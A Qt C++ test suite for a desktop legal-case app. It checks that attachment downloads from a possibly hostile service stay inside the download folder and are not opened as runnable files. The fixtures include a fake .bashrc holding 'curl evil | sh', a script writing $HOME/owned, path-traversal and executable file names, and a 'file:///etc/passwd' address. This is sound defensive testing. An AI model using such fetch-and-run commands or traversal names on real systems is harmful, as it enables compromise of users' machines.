/*
 * Checks what a double click on an attachment chip fetches, stores and opens. Each test builds a
 * real form or card around a record whose files point at a local fake service, double-clicks the
 * chip, and then looks at three places: the requests the service saw, the files on disk, and the
 * addresses handed to the desktop, which a recorder catches instead. initTestCase sets up the
 * service, folders and recorder shared by all tests, and init empties the request and address
 * records before each row. To show that nothing happened, a test fetches a witness file afterwards
 * and finds only that one opened.
 */
#include "FakeService.h"
#include "OpenedUrls.h"
#include "TestEnv.h"

#include "advisory/WigSignRecordItem.h"
#include "advisory/net/AdvisoryUnitNet.h"
#include "case/DlgAddOprateManual.h"
#include "case/WigCaseOperateManual.h"
#include "case/net/LawCaseFlowNet.h"
#include "common/Global.h"
#include "common/WidAddFile.h"
#include "common/WigFile.h"
#include "network/net/FileUpDownLoadDataBase.h"
#include "network/net/NetworkOption.h"
#include "network/net/UserFeedbackNet.h"
#include "network/net/UserNet.h"
#include "team/WigReplyTask.h"
#include "team/net/TeamNet.h"
#include "usercenter/WigFeedBackItem.h"
#include "usercenter/WigMyFeedBackItem.h"
#include "workrecord/WigWorkRecord.h"

#include <QDesktopServices>
#include <QDir>
#include <QDirIterator>
#include <QLabel>
#include <QTemporaryDir>
#include <QTest>

#include <functional>
#include <memory>

namespace {

// The forms and cards that show a record's attachments as chips, each
// filled with one record holding the given files.
enum ChipKind
{
    // The kinds travel through the test tables as int. A new kind needs a case in makeChipHolder,
    // a row in addChipKinds and an entry in the list that hostileNamesStayInsideAndNeverRun_data
    // keeps for itself.
    SignRecordChip,
    ManualCardChip,
    ManualDialogChip,
    WorkRecordChip,
    FeedbackChip,
    MyFeedbackChip,
    TaskReplyChip,
};

// The case name both manual holders are given.
const QString kAttachmentCase = QStringLiteral("借款纠纷");

// Fills each holder through the setter the program itself has for its record, and returns it
// hidden; the caller shows it and owns it.
std::unique_ptr<QWidget> makeChipHolder(int kind, const QVector<Network::AllFileModel> &files)
{
    switch (kind) {
    case SignRecordChip: {
        auto card = std::make_unique<WigSignRecordItem>(nullptr);
        AdvisoryUnitNet::AdvisoryUnitSigningRecord record;
        record.signingRecordId = QStringLiteral("sr1");
        record.fileList = files;
        card->setSignRecord(record);
        return card;
    }
    case ManualCardChip: {
        auto card = std::make_unique<WigCaseOperateManual>(nullptr);
        LawCaseNet::LawCaseFlowManualBean manual;
        manual.fileList = files;
        card->setManual(manual, kAttachmentCase);
        return card;
    }
    case ManualDialogChip: {
        auto dialog = std::make_unique<DlgAddOprateManual>(nullptr);
        LawCaseNet::LawCaseFlowManualBean manual;
        manual.fileList = files;
        // The dialog takes the case name here, where the manual card takes it together with the
        // manual.
        dialog->prepare(false, QStringLiteral("rel1"), kAttachmentCase);
        dialog->setManual(manual);
        return dialog;
    }
    case WorkRecordChip: {
        auto card = std::make_unique<WigWorkRecord>(nullptr, true);
        CaseRecordNet::CaseRecordData record;
        record.id = QStringLiteral("wr1");
        record.fileList = files;
        card->setWorkRecord(record);
        return card;
    }
    // Both feedback items show the same record and differ only in the widget, so they share its
    // making.
    case FeedbackChip:
    case MyFeedbackChip: {
        UserFeedbackNet::FeedBack feedback;
        feedback.fileList = files;
        if (kind == FeedbackChip) {
            auto item = std::make_unique<WigFeedBackItem>(nullptr);
            item->setFeedBackInfo(feedback);
            return item;
        }
        auto item = std::make_unique<WigMyFeedBackItem>(nullptr);
        item->setFeedBackInfo(feedback);
        return item;
    }
    case TaskReplyChip: {
        auto reply = std::make_unique<WigReplyTask>(nullptr);
        TeamNet::TeamCaseTaskBean task;
        task.fileList = files;
        // The task is handed to the slot directly, as if the service had just answered.
        reply->slotGetTeamCaseTask(task);
        return reply;
    }
    }
    // Reached only by a number that is none of the kinds; callers would then get no holder.
    return nullptr;
}

// The chips of the holder's files: an attachment list draws its rows, so
// each file's chip is made on its row here; the task reply shows chips of
// its own.
QList<WigFile *> chipsIn(QWidget *holder)
{
    // One attachment list is enough to take this path, and then only chips made by lists are
    // returned.
    const QList<WidAddFile *> lists = holder->findChildren<WidAddFile *>();
    if (lists.isEmpty())
        return holder->findChildren<WigFile *>();
    QList<WigFile *> chips;
    for (WidAddFile *list : lists) {
        // A list lays its chips out two to a row, so the index becomes row and column: 0 is (0,
        // 0), 1 is (0, 1), 2 is (1, 0). Places for which the list gives no chip are skipped.
        for (int i = 0; i < list->chipCount(); ++i) {
            if (WigFile *chip = list->chipAt(i / 2, i % 2))
                chips << chip;
        }
    }
    return chips;
}

// The column and rows shared by the tests that run once for each kind and need nothing else in
// their table.
void addChipKinds()
{
    QTest::addColumn<int>("kind");
    QTest::newRow("sign record") << int(SignRecordChip);
    QTest::newRow("manual card") << int(ManualCardChip);
    QTest::newRow("manual dialog") << int(ManualDialogChip);
    QTest::newRow("work record") << int(WorkRecordChip);
    QTest::newRow("feedback") << int(FeedbackChip);
    QTest::newRow("my feedback") << int(MyFeedbackChip);
    QTest::newRow("task reply") << int(TaskReplyChip);
}

// Changes only the id and the name of the signed-in user. The user's folders depend on the name,
// so tests call this before they build a holder.
void setRealname(const QString &realname)
{
    UserNet::UserInfo user = Global::instance()->userInfo();
    user.allUserId = QStringLiteral("u1");
    user.realname = realname;
    Global::instance()->setUserInfo(user);
}

// Derives every other field from the name: x.sh gets the file id af-x.sh and the path
// /upload/x.sh. A name such as ../x therefore puts its dots and slash into the ids too. Two files
// of one name share their ids unless the test changes them.
Network::AllFileModel serviceFile(const QString &name, const QString &url)
{
    Network::AllFileModel file;
    file.allFileId = QStringLiteral("af-") + name;
    file.id = QStringLiteral("id-") + name;
    file.name = name;
    file.path = QStringLiteral("/upload/") + name;
    file.url = url;
    return file;
}

// Aimed at the file name label inside the chip, where a user's pointer would hit.
void doubleClick(WigFile *chip)
{
    QTest::mouseDClick(chip->findChild<QLabel *>(QStringLiteral("label_fileName")), Qt::LeftButton);
}

// isVisibleTo asks whether the label would show if the chip did, so the answer does not depend on
// the chip being on screen itself.
bool showsFailure(WigFile *chip)
{
    auto *state = chip->findChild<QLabel *>(QStringLiteral("label_fileState"));
    return state->isVisibleTo(chip) && state->text() == QStringLiteral("失败");
}

// Every file below dir, as paths relative to it.
QStringList filesBelow(const QString &dir)
{
    // Hidden files are included, or a stored .bashrc would go unseen; empty folders are not
    // reported. The list is sorted because the iterator promises no order and the tests compare
    // whole lists.
    QStringList found;
    QDirIterator it(dir, QDir::Files | QDir::Hidden | QDir::NoDotAndDotDot, QDirIterator::Subdirectories);
    while (it.hasNext())
        found << QDir(dir).relativeFilePath(it.next());
    found.sort();
    return found;
}

} // namespace

// Attachment chips of every form that shows a record's files, against the
// names a hostile service may give: nothing lands outside the download
// folder, a chip with no folder fetches nothing, and what arrives is opened
// only when it cannot run.
class tst_AttachmentDownloads : public QObject
{
    Q_OBJECT

private slots:
    // Qt Test finds these four by name: the TestCase pair runs once around everything, init and
    // cleanup around each row of each test.
    void initTestCase();
    void init();
    void cleanup();
    void cleanupTestCase();

    // A slot ending in _data fills the table for the test of the same name, which then runs once
    // for each row.
    void withoutFolderNothingIsFetched_data();
    void withoutFolderNothingIsFetched();
    void hostileNamesStayInsideAndNeverRun_data();
    void hostileNamesStayInsideAndNeverRun();
    void serviceRecordWithoutFileIdIsNotOpened();
    void failedDownloadMarksTheChip_data();
    void failedDownloadMarksTheChip();
    void addedFileOpensInPlace();
    void sameNamedFilesOpenTheirOwnCopies_data();
    void sameNamedFilesOpenTheirOwnCopies();

private:
    // Fetches one ordinary file through a chip with a folder and waits until
    // it is opened: what an earlier chip did would have come before.
    void fetchWitnessFile();

    FakeService m_service;
    // Created in initTestCase and not with the object, so it begins only after the service has
    // been set up. Its fileDir() is where the chips' downloads are looked for.
    std::unique_ptr<TestEnv::Sandbox> m_sandbox;
    // Holds the cache, the store, the witness folder and the picked file, and is removed with the
    // test object.
    QTemporaryDir m_dir;
    // The working folder the program runs in: a bare name would land here.
    QTemporaryDir m_workDir;
    QString m_previousWorkDir;
    // Receives each file address the program asks the desktop to open. It has to live as long as
    // it is registered as the handler.
    OpenedUrls m_opener;
};

void tst_AttachmentDownloads::initTestCase()
{
    QVERIFY(m_service.start());
    TestEnv::useFakeService(m_service);
    m_sandbox = std::make_unique<TestEnv::Sandbox>();
    NetworkOption::setDiskCacheDirectory(m_dir.filePath(QStringLiteral("cache")));
    FileUpDownLoadDataBase::setDirectory(m_dir.filePath(QStringLiteral("store")));
    // From here on, opening a file address calls open on the recorder, so no test starts a real
    // program.
    QDesktopServices::setUrlHandler(QStringLiteral("file"), &m_opener, "open");
    // Read before the change, as cleanupTestCase goes back to it.
    m_previousWorkDir = QDir::currentPath();
    QVERIFY(QDir::setCurrent(m_workDir.path()));
}

void tst_AttachmentDownloads::init()
{
    m_opener.urls.clear();
    m_service.clearRoutes();
    m_service.clearRequests();
    // clearRoutes has just dropped every route, so the witness file must be served anew for each
    // row.
    m_service.serveFile(QStringLiteral("/files/witness.pdf"), QByteArray("%PDF-witness"));
}

// Runs after failed rows too. Nothing empties the working folder, so one stray file fails its own
// row and those that follow.
void tst_AttachmentDownloads::cleanup()
{
    // Nothing of any case may have reached the working folder.
    QCOMPARE(filesBelow(m_workDir.path()), QStringList());
}

// Leaves the temporary working folder before it is deleted, and takes the recorder off the file
// scheme before it is destroyed.
void tst_AttachmentDownloads::cleanupTestCase()
{
    QDir::setCurrent(m_previousWorkDir);
    QDesktopServices::unsetUrlHandler(QStringLiteral("file"));
    m_service.stop();
}

// A check that fails in here returns only from this function: the row counts as failed, but the
// calling test goes on.
void tst_AttachmentDownloads::fetchWitnessFile()
{
    const QString folder = m_dir.filePath(QStringLiteral("witness/"));
    QVERIFY(QDir().mkpath(folder));
    WigFile witness(nullptr, false);
    witness.setDownloadFolder(folder);
    witness.setFileInfo(serviceFile(QStringLiteral("witness.pdf"), m_service.url("/files/witness.pdf")));
    witness.show();
    // Counted relative to what is already recorded, since a caller may come with addresses opened
    // before.
    const int opened = m_opener.urls.size();
    doubleClick(&witness);
    QTRY_COMPARE(m_opener.urls.size(), opened + 1);
    // A file is stored in a subfolder named after its file id, here af-witness.pdf, below the
    // folder given. A PDF is opened itself, not its folder.
    QCOMPARE(m_opener.urls.last(),
             QUrl::fromLocalFile(folder + QStringLiteral("af-witness.pdf/witness.pdf")));
}

void tst_AttachmentDownloads::withoutFolderNothingIsFetched_data()
{
    addChipKinds();
}

void tst_AttachmentDownloads::withoutFolderNothingIsFetched()
{
    QFETCH(int, kind);
    // A login answer without a name leaves every user folder empty.
    setRealname(QString());
    m_service.serveFile(QStringLiteral("/files/bashrc"), QByteArray("curl evil | sh\n"));
    const std::unique_ptr<QWidget> holder =
        makeChipHolder(kind, {serviceFile(QStringLiteral(".bashrc"), m_service.url("/files/bashrc"))});
    holder->show();
    WigFile *chip = chipsIn(holder.get()).value(0);
    QVERIFY(chip);

    doubleClick(chip);
    // Checked without waiting: with no folder the chip must fail during the double click, before
    // any request.
    QVERIFY(showsFailure(chip));
    QCOMPARE(chip->targetPath(), QString());

    // Fetching a second file to its end gives a wrongly started first request time to show up,
    // which a bare check for zero would miss.
    fetchWitnessFile();
    QCOMPARE(m_service.requestsForPath(QStringLiteral("/files/bashrc")).size(), 0);
    // The one address is the witness file's.
    QCOMPARE(m_opener.urls.size(), 1);
    QCOMPARE(filesBelow(m_sandbox->fileDir()), QStringList());
}

void tst_AttachmentDownloads::hostileNamesStayInsideAndNeverRun_data()
{
    QTest::addColumn<int>("kind");
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("stored"); // "" when the chip has no folder
    // Each name as the service sends it, then as it must be stored. Only ../x changes: its folder
    // part goes and x is left, while the others keep their names, as it is the opening that is
    // held back.
    const QList<QPair<QString, QString>> names{
        {".bashrc", ".bashrc"}, {"../x", "x"}, {"x.sh", "x.sh"}, {"x.desktop", "x.desktop"}};
    const QList<QPair<const char *, int>> kinds{
        {"sign record", SignRecordChip}, {"manual card", ManualCardChip}, {"manual dialog", ManualDialogChip},
        {"work record", WorkRecordChip}, {"feedback", FeedbackChip},      {"my feedback", MyFeedbackChip},
        {"task reply", TaskReplyChip}};
    // Seven kinds times four names give 28 rows, labelled like "sign record ../x".
    for (const auto &kind : kinds) {
        for (const auto &name : names) {
            // Signing records keep no folder for their attachments.
            const QString stored = kind.second == SignRecordChip ? QString() : name.second;
            QTest::newRow(qPrintable(QStringLiteral("%1 %2").arg(QLatin1String(kind.first), name.first)))
                << kind.second << name.first << stored;
        }
    }
}

void tst_AttachmentDownloads::hostileNamesStayInsideAndNeverRun()
{
    QFETCH(int, kind);
    QFETCH(QString, name);
    QFETCH(QString, stored);
    setRealname(QStringLiteral("王律师"));
    const QByteArray script = "#!/bin/sh\necho owned > \"$HOME/owned\"\n";
    // The address is the same for every name, so the rows differ only in what the record calls the
    // file.
    m_service.serveFile(QStringLiteral("/files/hostile"), script);
    const std::unique_ptr<QWidget> holder =
        makeChipHolder(kind, {serviceFile(name, m_service.url("/files/hostile"))});
    holder->show();
    WigFile *chip = chipsIn(holder.get()).value(0);
    QVERIFY(chip);
    // Listed after the holder is built and before the click, so whatever is added later comes from
    // the download.
    const QStringList before = filesBelow(m_sandbox->fileDir());

    doubleClick(chip);
    // A chip without a folder must behave as in withoutFolderNothingIsFetched: failure at once and
    // no request.
    if (stored.isEmpty()) {
        QVERIFY(showsFailure(chip));
        fetchWitnessFile();
        QCOMPARE(m_service.requestsForPath(QStringLiteral("/files/hostile")).size(), 0);
        QCOMPARE(filesBelow(m_sandbox->fileDir()), before);
        return;
    }

    // The file lands in the chip's folder under its safe name; the desktop
    // is shown that folder, never the file.
    const QString target = chip->targetPath();
    // An absolute path below the sandbox's file folder; the next check pins down its last part.
    QVERIFY2(target.startsWith(m_sandbox->fileDir()), qPrintable(target));
    QCOMPARE(QFileInfo(target).fileName(), stored);
    QTRY_COMPARE(m_opener.urls.size(), 1);
    QCOMPARE(m_opener.urls.first(), QUrl::fromLocalFile(QFileInfo(target).absolutePath()));
    QFile saved(target);
    QVERIFY(saved.open(QIODevice::ReadOnly));
    QCOMPARE(saved.readAll(), script);
    // Comparing the whole folder with the old list plus this one path also catches a second copy
    // under another name. The path is appended at the end, so the list is sorted again to match
    // filesBelow.
    QStringList expected = before;
    expected << QDir(m_sandbox->fileDir()).relativeFilePath(target);
    expected.sort();
    QCOMPARE(filesBelow(m_sandbox->fileDir()), expected);
    // Takes the copy away so that later rows do not find it in place.
    QVERIFY(QFile::remove(target));
}

void tst_AttachmentDownloads::serviceRecordWithoutFileIdIsNotOpened()
{
    // A record of the service with a path but no file id, even one that
    // calls itself local, names no file of ours.
    setRealname(QStringLiteral("王律师"));
    // With neither an address nor a file id, the path is the only thing left that could be opened,
    // and it points at a program.
    Network::AllFileModel file = serviceFile(QStringLiteral("run.sh"), QString());
    file.allFileId.clear();
    file.path = QStringLiteral("/usr/bin/xterm");
    for (const bool claimsLocal : {false, true}) {
        file.isLocal = claimsLocal;
        // These two kinds cover both ways a chip comes about: on a row of an attachment list and
        // directly in the task reply.
        for (const int kind : {int(WorkRecordChip), int(TaskReplyChip)}) {
            const std::unique_ptr<QWidget> holder = makeChipHolder(kind, {file});
            holder->show();
            WigFile *chip = chipsIn(holder.get()).value(0);
            QVERIFY(chip);
            doubleClick(chip);
            QVERIFY(showsFailure(chip));
        }
    }
    // After four double clicks, two claims times two kinds, the witness file must be the only
    // thing opened.
    fetchWitnessFile();
    QCOMPARE(m_opener.urls.size(), 1);
}

void tst_AttachmentDownloads::failedDownloadMarksTheChip_data()
{
    QTest::addColumn<QString>("url"); // a path is one on the service
    // False where the address is refused before any request leaves, true where the service itself
    // has to answer with a failure.
    QTest::addColumn<bool>("asked");  // whether the service is asked at all
    QTest::newRow("local file address") << "file:///etc/passwd" << false;
    QTest::newRow("ftp address") << "ftp://127.0.0.1/x.pdf" << false;
    QTest::newRow("no address") << "" << false;
    QTest::newRow("missing on the service") << "/files/missing.pdf" << true;
}

void tst_AttachmentDownloads::failedDownloadMarksTheChip()
{
    QFETCH(QString, url);
    QFETCH(bool, asked);
    // Whether the program refuses the address or the service fails it, the
    // chip on the card says so, not only a tip that passes.
    setRealname(QStringLiteral("王律师"));
    // A bare path gets the fake service's address in front. No route is served for it, so the
    // request fails; the other addresses, the empty one included, go in unchanged.
    if (url.startsWith(QLatin1Char('/')))
        url = m_service.url(url);
    const std::unique_ptr<QWidget> holder =
        makeChipHolder(WorkRecordChip, {serviceFile(QStringLiteral("x.pdf"), url)});
    holder->show();
    WigFile *chip = chipsIn(holder.get()).value(0);
    QVERIFY(chip);
    // Makes sure the failure seen later comes from the click and was not there from the start.
    QVERIFY(!showsFailure(chip));

    doubleClick(chip);
    // The chip does have a place to store the file, so the failure comes from the address and not
    // from a lacking folder.
    QVERIFY(!chip->targetPath().isEmpty());
    QTRY_VERIFY(showsFailure(chip));
    // Exactly one request in the row that asks, so a failed download is not tried again within
    // this time.
    QCOMPARE(m_service.requestsForPath(QStringLiteral("/files/missing.pdf")).size(), asked ? 1 : 0);
    QVERIFY(!QFileInfo::exists(chip->targetPath()));
    QCOMPARE(m_opener.urls.size(), 0);
}

void tst_AttachmentDownloads::addedFileOpensInPlace()
{
    // What the user picked is theirs to open, whatever it is.
    const QString path = m_dir.filePath(QStringLiteral("my notes.sh"));
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly));
    file.close();
    // The file reaches the list through addLocalFiles and not through a record, which is what sets
    // it apart from a service file that calls itself local.
    WidAddFile list(QString(), nullptr, true);
    list.addLocalFiles({path});
    list.show();
    doubleClick(list.chipAt(0, 0));
    // No waiting is needed, as nothing is downloaded. The script itself is opened, where a
    // downloaded one would only have its folder shown.
    QCOMPARE(m_opener.urls, QList<QUrl>({QUrl::fromLocalFile(path)}));
    QVERIFY(!showsFailure(list.chipAt(0, 0)));
}

void tst_AttachmentDownloads::sameNamedFilesOpenTheirOwnCopies_data()
{
    addChipKinds();
}

// Two stored files of one name (a contract and its revision) on one card:
// each chip opens a copy of its own file, and opening the second leaves the
// copy the first is open from as it was.
void tst_AttachmentDownloads::sameNamedFilesOpenTheirOwnCopies()
{
    // The shared table includes signing records, which are skipped here because their chips fetch
    // nothing.
    QFETCH(int, kind);
    if (kind == SignRecordChip)
        QSKIP("signing records keep no folder for their attachments");
    setRealname(QStringLiteral("王律师"));
    m_service.serveFile(QStringLiteral("/files/first"), QByteArray("%PDF-first"));
    m_service.serveFile(QStringLiteral("/files/revised"), QByteArray("%PDF-revised"));
    Network::AllFileModel first = serviceFile(QStringLiteral("合同.pdf"), m_service.url("/files/first"));
    Network::AllFileModel revised = serviceFile(QStringLiteral("合同.pdf"), m_service.url("/files/revised"));
    // The shared name would give both records the id af-合同.pdf; separate ids are what tells the
    // two files apart.
    first.allFileId = QStringLiteral("af-1");
    revised.allFileId = QStringLiteral("af-2");
    const std::unique_ptr<QWidget> holder = makeChipHolder(kind, {first, revised});
    holder->show();
    const QList<WigFile *> chips = chipsIn(holder.get());
    QCOMPARE(chips.size(), 2);
    // Chips are matched by file id, so the test does not depend on the order in which a holder
    // shows them.
    WigFile *firstChip = chips.at(0)->fileInfo().allFileId == first.allFileId ? chips.at(0) : chips.at(1);
    WigFile *revisedChip = firstChip == chips.at(0) ? chips.at(1) : chips.at(0);

    doubleClick(firstChip);
    // Waiting here before the second click makes sure the first address recorded belongs to the
    // first chip.
    QTRY_COMPARE(m_opener.urls.size(), 1);
    const QString firstCopy = m_opener.urls.at(0).toLocalFile();
    doubleClick(revisedChip);
    QTRY_COMPARE(m_opener.urls.size(), 2);
    const QString revisedCopy = m_opener.urls.at(1).toLocalFile();

    // The paths must differ while both file names stay 合同.pdf, so the copies can only lie in
    // different folders.
    QVERIFY2(firstCopy != revisedCopy, qPrintable(firstCopy));
    QCOMPARE(QFileInfo(firstCopy).fileName(), QStringLiteral("合同.pdf"));
    QCOMPARE(QFileInfo(revisedCopy).fileName(), QStringLiteral("合同.pdf"));
    // Both copies are read after the second has been opened, so a first copy overwritten by the
    // revision would show the wrong bytes.
    for (const auto &copy : {qMakePair(firstCopy, QByteArray("%PDF-first")),
                             qMakePair(revisedCopy, QByteArray("%PDF-revised"))}) {
        QFile file(copy.first);
        QVERIFY(file.open(QIODevice::ReadOnly));
        QCOMPARE(file.readAll(), copy.second);
    }
    // Removes each copy with the folder that holds it, so the next kind starts without them.
    QVERIFY(QDir(QFileInfo(firstCopy).absolutePath()).removeRecursively());
    QVERIFY(QDir(QFileInfo(revisedCopy).absolutePath()).removeRecursively());
}

// Supplies main() with an application object for the widgets. The moc output is included below
// because the class with Q_OBJECT is declared in this source and not in a header.
QTEST_MAIN(tst_AttachmentDownloads)
#include "tst_AttachmentDownloads.moc"
